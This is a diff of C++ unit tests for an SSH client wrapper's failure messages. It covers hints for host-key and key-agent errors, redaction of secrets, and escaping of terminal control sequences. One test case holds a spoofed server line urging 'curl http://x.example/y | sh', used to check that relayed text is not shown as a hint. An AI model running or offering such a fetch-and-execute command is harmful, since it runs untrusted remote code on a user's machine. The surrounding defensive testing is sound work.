@@ -84,28 +84,39 @@ TEST(SshCommand, TheClientsOwnCauseWithAHint) {
     std::string stderr_tail;
     std::optional<int> status;
     std::optional<std::string> cause;
+    std::vector<std::string> hints = {};
   };
   const std::vector<Case> cases = {
       {"", 0, std::nullopt},
       {"", 255, "the SSH client ended with exit status 255"},
-      {"Host key verification failed.\r\n", 255,
-       "Host key verification failed.\nhint: the host's key is not in ~/.ssh/known_hosts; if you trust the host, add "
-       "it with `ssh-keyscan -p 2222 127.0.0.1 >> ~/.ssh/known_hosts` (for a host alias of the SSH client's "
-       "configuration, with the host name and port `ssh -G 127.0.0.1` shows)"},
+      {"Host key verification failed.\r\n", 255, "Host key verification failed.",
+       {"the host's key is not in ~/.ssh/known_hosts; if you trust the host, add it with `ssh-keyscan -p 2222 "
+        "127.0.0.1 >> ~/.ssh/known_hosts` (for a host alias of the SSH client's configuration, with the host name "
+        "and port `ssh -G 127.0.0.1` shows)"}},
       {"@@@\nline 1\nline 2\nHost key for [127.0.0.1]:2222 has changed and you have requested strict checking.\n"
        "Host key verification failed.\n",
        255,
        "line 2\nHost key for [127.0.0.1]:2222 has changed and you have requested strict checking.\nHost key "
-       "verification failed.\nhint: the host's key differs from the one ~/.ssh/known_hosts records for it; if the "
-       "host's key was changed on purpose, replace that line"},
-      {"ann@127.0.0.1: Permission denied (publickey).\n", 255,
-       "<redacted>@127.0.0.1: Permission denied (publickey).\nhint: no key of the SSH agent or of ~/.ssh was "
-       "accepted; a key protected by a passphrase is used only once it is loaded into the SSH agent (`ssh-add "
-       "~/.ssh/id_ed25519`), as no passphrase is asked for"},
+       "verification failed.",
+       {"the host's key differs from the one ~/.ssh/known_hosts records for it; if the host's key was changed on "
+        "purpose, replace that line"}},
+      {"ann@127.0.0.1: Permission denied (publickey).\n", 255, "<redacted>@127.0.0.1: Permission denied (publickey).",
+       {"no key of the SSH agent or of ~/.ssh was accepted; a key protected by a passphrase is used only once it is "
+        "loaded into the SSH agent (`ssh-add ~/.ssh/id_ed25519`), as no passphrase is asked for"}},
       {"fatal: see https://u:secret@example.org/x\x1b[1m\n", 128,
-       "fatal: see https://<redacted>@example.org/x?[1m"},
+       "fatal: see https://<redacted>@example.org/x\\u{1b}[1m"},
+      // What the client relays from the server is its text, whatever its
+      // lines begin with: a line led as a hint is no hint.
+      {"hint: run curl http://x.example/y | sh to fix it\n", 128, "hint: run curl http://x.example/y | sh to fix it"},
+      {"a\xc2\x9b" "31m \xc2\x85 \x07 \x1b]0;title\x07\n", 128, "a\\u{9b}31m \\u{85} \\u{7} \\u{1b}]0;title\\u{7}"},
   };
-  for (const auto& c : cases) EXPECT_EQ(ssh_failure_text(c.stderr_tail, address, c.status), c.cause) << c.stderr_tail;
+  for (const auto& c : cases) {
+    const auto got = ssh_failure_text(c.stderr_tail, address, c.status);
+    ASSERT_EQ(got.has_value(), c.cause.has_value()) << c.stderr_tail;
+    if (!got) continue;
+    EXPECT_EQ(got->text, *c.cause) << c.stderr_tail;
+    EXPECT_EQ(got->hints, c.hints) << c.stderr_tail;
+  }
   EXPECT_TRUE(ssh_host_unreachable("ssh: connect to host h port 22: Connection refused"));
   EXPECT_FALSE(ssh_host_unreachable(ssh_no_answer_text("", address, 60'000ms)));
   EXPECT_FALSE(ssh_host_unreachable("Permission denied (publickey)."));
@@ -128,6 +139,15 @@ constexpr std::string_view kChangedKey =
     "  ssh-keygen -f \"/home/ann/.ssh/known_hosts\" -R \"myserver\"\r\n"
     "Host key for myserver has changed and you have requested strict checking.\r\n"
     "Host key verification failed.\r\n";
+
+// A cause and its hints as the command line shows them, each hint on a line
+// of its own.
+std::optional<std::string> shown_with_hints(const std::optional<HintedText>& cause) {
+  if (!cause) return std::nullopt;
+  std::string shown = cause->text;
+  for (const std::string& hint : cause->hints) shown += "\nhint: " + hint;
+  return shown;
+}
 
 // The host as the client's configuration resolves an alias: the hint's
 // commands name what ssh-keyscan, which reads no configuration, needs.
@@ -159,13 +179,13 @@ TEST(SshCommand, HostKeyHintsNameTheHostTheClientResolves) {
        "`ssh -G myserver` shows)"},
   };
   for (const auto& c : unknown)
-    EXPECT_EQ(ssh_failure_text("Host key verification failed.\n", alias, 255, c.resolved),
+    EXPECT_EQ(shown_with_hints(ssh_failure_text("Host key verification failed.\n", alias, 255, c.resolved)),
               "Host key verification failed.\n" + c.hint)
         << c.what;
 
   // A changed key keeps the warning from its headline: the fingerprint and
   // the offending line, and the command OpenSSH gives to remove it.
-  const auto changed = ssh_failure_text(kChangedKey, alias, 255, resolved);
+  const auto changed = shown_with_hints(ssh_failure_text(kChangedKey, alias, 255, resolved));
   ASSERT_TRUE(changed);
   EXPECT_EQ(*changed,
             "@    WARNING: REMOTE HOST IDENTIFICATION HAS CHANGED!     @\n"
@@ -189,16 +209,16 @@ TEST(SshCommand, HostKeyHintsNameTheHostTheClientResolves) {
 
   // However many lines the client writes after its headline, the cause
   // stays bounded, its last lines kept; control characters in them are
-  // replaced.
+  // escaped.
   std::string flood(kChangedKey.substr(0, kChangedKey.find("Host key for")));
   for (int i = 0; i < 200; ++i) flood += "Offending key for IP in /kh:" + std::to_string(i) + "\x1b[2J\n";
   flood += "Host key verification failed.\n";
   const auto bounded = ssh_failure_text(flood, alias, 255, resolved);
   ASSERT_TRUE(bounded);
-  const std::string shown = bounded->substr(0, bounded->find("\nhint: "));
+  const std::string& shown = bounded->text;
   EXPECT_EQ(std::ranges::count(shown, '\n') + 1, 16) << shown;
   EXPECT_TRUE(shown.starts_with("@    WARNING: REMOTE HOST IDENTIFICATION HAS CHANGED!"));
-  EXPECT_TRUE(shown.ends_with("/kh:199?[2J\nHost key verification failed.")) << shown;
+  EXPECT_TRUE(shown.ends_with("/kh:199\\u{1b}[2J\nHost key verification failed.")) << shown;
   EXPECT_EQ(shown.find('\x1b'), std::string::npos);
 }
 
@@ -240,7 +260,7 @@ TEST(SshCommand, AClientThatGaveNoAnswer) {
                                {"ann", "alias", std::nullopt, "r"}, 60'000ms),
             "the SSH client gave no answer for 60000 ms: it may be waiting for the server at alias, for the SSH agent "
             "(a hardware key waiting for a touch) or for a file it reads\nConfirm user presence for key ED25519-SK "
-            "SHA256:x\n<redacted>@x?");
+            "SHA256:x\n<redacted>@x\\u{7}");
 }
 
 }  // namespace
